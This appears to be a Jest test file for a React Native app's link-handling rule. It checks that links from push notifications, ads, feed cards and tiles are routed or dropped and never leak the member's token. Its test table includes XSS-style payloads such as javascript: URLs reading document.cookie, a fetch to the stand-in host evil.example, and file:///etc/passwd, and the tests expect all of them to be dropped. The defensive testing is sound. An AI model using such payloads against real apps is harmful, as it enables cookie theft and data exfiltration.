import { NavigationContainer } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { act, fireEvent, render, renderHook, screen } from '@testing-library/react-native';
import { runInAction } from 'mobx';
import { Linking } from 'react-native';

import { startPortal } from '../../../portal/testing';
import { decideLink, type LinkKind } from '../../core/services/linkDecision';
import type { NotificationItem } from '../../core/services/types';
import { storeRef } from '../../core/stores/storeRef';
import { removeToken, setToken } from '../../core/storage/tokenStorage';
import { keyValueStore } from '../../platform/keyValue';
import { followNotificationLink } from '../../features/account/notificationActions';
import { fakeNavigation } from '../../testing/fakeNavigation';
import { DiscoveryScreen } from '../../features/explore/DiscoveryScreen';
import { useOpenPage } from '../../features/home/useFeedActions';
import { PhoneSafeArea } from '../../testing/screenKit';
import { launchGate } from '../navigation/launchGate';
import { deepLinkNavigate, navigate, navigationRef, openSystemLink } from '../navigation/navigationService';
import { onOpened } from '../navigation/onOpened';
import { PopupAdsPrompt } from '../overlays/PopupAdsPrompt';

jest.mock('../navigation/navigationService', () => {
  const stubs = {
    ...jest.requireActual('../navigation/navigationService'),
    navigate: jest.fn(),
    deepLinkNavigate: jest.fn(async () => undefined),
    openSystemLink: jest.fn(),
  };
  // Stores and features reach the shell through the navigator it hands down: the same stand-ins.
  jest.requireActual('../../core/navigation/appNavigation').connectAppNavigation({
    navigate: stubs.navigate,
    goBack: () => undefined,
    openInAppLink: stubs.deepLinkNavigate,
    openSystemLink: stubs.openSystemLink,
  });
  return stubs;
});

startPortal();
const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
const TOKEN = 'tok_secret_42';
const Stack = createNativeStackNavigator();
const pageNavigation = fakeNavigation();

/** Everything a tap did: pages opened in the web view, links resolved in the app, links handed out. */
function outcomes(): [LinkKind, string][] {
  const pages = [...jest.mocked(navigate).mock.calls, ...pageNavigation.calls.map((call) => call.slice(1))]
    .filter(([name]) => name === 'WebViewScreen')
    .map(([, params]) => ['web', (params as { url: string }).url] as [LinkKind, string]);
  const inApp = [...jest.mocked(deepLinkNavigate).mock.calls, ...jest.mocked(openSystemLink).mock.calls];
  return [
    ...pages,
    ...inApp.map(([link]) => ['inApp', link] as [LinkKind, string]),
    ...openURL.mock.calls.map(([link]) => ['system', link] as [LinkKind, string]),
  ];
}

const settle = () => act(() => new Promise((resolve) => setTimeout(resolve, 30)));

const CALLERS: Record<string, (link: string) => Promise<void>> = {
  'a push tap': async (link) => {
    onOpened({ notification: { additionalData: { link, linkType: 'WEB' } } });
  },
  'a feed card': async (link) => {
    const { result } = renderHook(() => useOpenPage());
    result.current(link);
  },
  'a popup ad': async (link) => {
    runInAction(() => {
      storeRef.appStateStore.popupAds = [
        { id: 1, type: 'ONCE', image: { url: 'https://cdn.example/ad.png' }, link, linkType: 'WEB' },
      ];
      storeRef.appStateStore.showPopupAdsPrompt = true;
    });
    render(
      <PhoneSafeArea>
        <PopupAdsPrompt />
      </PhoneSafeArea>,
    );
    fireEvent.press(screen.getByTestId('popupAds.slide.1'));
  },
  'an Explore tile': async (link) => {
    runInAction(() => {
      storeRef.appStateStore.homeSubCat = [
        { id: 1, name: 'ลิงก์', link, linkType: 'WEB', enable: true, requiredAuth: true },
      ];
      storeRef.appStateStore.preset = [{ preset_id: 1, preset_name: 'หลัก', sub_cat_id: [1], image: null }];
    });
    render(
      <PhoneSafeArea>
        <NavigationContainer ref={navigationRef}>
          <Stack.Navigator>
            <Stack.Screen name="DiscoveryScreen" component={DiscoveryScreen} />
          </Stack.Navigator>
        </NavigationContainer>
      </PhoneSafeArea>,
    );
    fireEvent.press(await screen.findByTestId('explore.tile.1'));
  },
  'a notification link': async (link) => {
    const item: NotificationItem = { id: 1, title: 'ประกาศ', link, linkType: 'WEB' };
    followNotificationLink(item, pageNavigation.navigation);
  },
};

// Each written the way an attacker or a sloppy editor might: case, leading blanks, a tab inside.
const LINKS: [string, LinkKind, string][] = [
  ['https://www.example.ac.th/exam?app=1', 'web', 'https://www.example.ac.th/exam?app=1'],
  ['HTTP://www.example.ac.th/x', 'web', 'http://www.example.ac.th/x'],
  ['javascript:alert(document.cookie)', 'drop', ''],
  ['  JavaScript:fetch("//evil.example/?"+location)', 'drop', ''],
  ['java\tscript:alert(1)', 'drop', ''],
  ['data:text/html,<script>alert(1)</script>', 'drop', ''],
  ['file:///etc/passwd', 'drop', ''],
  ['VBScript:msgbox(1)', 'drop', ''],
  ['/relative/page', 'drop', ''],
  ['mailto:office@example.ac.th', 'system', 'mailto:office@example.ac.th'],
  [' tel:021234567', 'system', 'tel:021234567'],
  ['LINE://ti/p/@kelva', 'system', 'line://ti/p/@kelva'],
  ['kvra://tv?12', 'inApp', 'kvra://tv?12'],
];

beforeAll(() => launchGate.finish());

beforeEach(async () => {
  await setToken(TOKEN);
  jest.mocked(navigate).mockClear();
  jest.mocked(deepLinkNavigate).mockClear();
  jest.mocked(openSystemLink).mockClear();
  openURL.mockClear();
  pageNavigation.calls.length = 0;
});

afterAll(async () => {
  await removeToken();
  await keyValueStore.removeItem('current_preset');
});

test.each(LINKS)('the one rule: %p is %p', (link, kind) => {
  expect(decideLink(link)).toBe(kind);
});

test('intent: links go to the system on the phone only', () => {
  expect(decideLink('intent://scan#Intent;scheme=zxing;end', 'native')).toBe('system');
  expect(decideLink('intent://scan#Intent;scheme=zxing;end', 'web')).toBe('drop');
});

const TABLE = Object.keys(CALLERS).flatMap((caller) => LINKS.map((row) => [caller, ...row] as const));

test.each(TABLE)('%s with %p: %s', async (caller, link, kind, opened) => {
  await CALLERS[caller](link);
  await settle();
  const seen = outcomes();
  if (kind === 'drop') {
    expect(seen).toEqual([]);
  } else if (kind === 'web') {
    expect(seen).toHaveLength(1);
    expect(seen[0][0]).toBe('web');
    expect(seen[0][1]).toContain(caller === 'a notification link' ? opened : encodeURIComponent(opened));
  } else {
    expect(seen).toEqual([[kind, opened]]);
  }
  // Only a web page may ever carry the member's token.
  for (const [how, address] of seen) if (how !== 'web') expect(address).not.toContain(TOKEN);
});
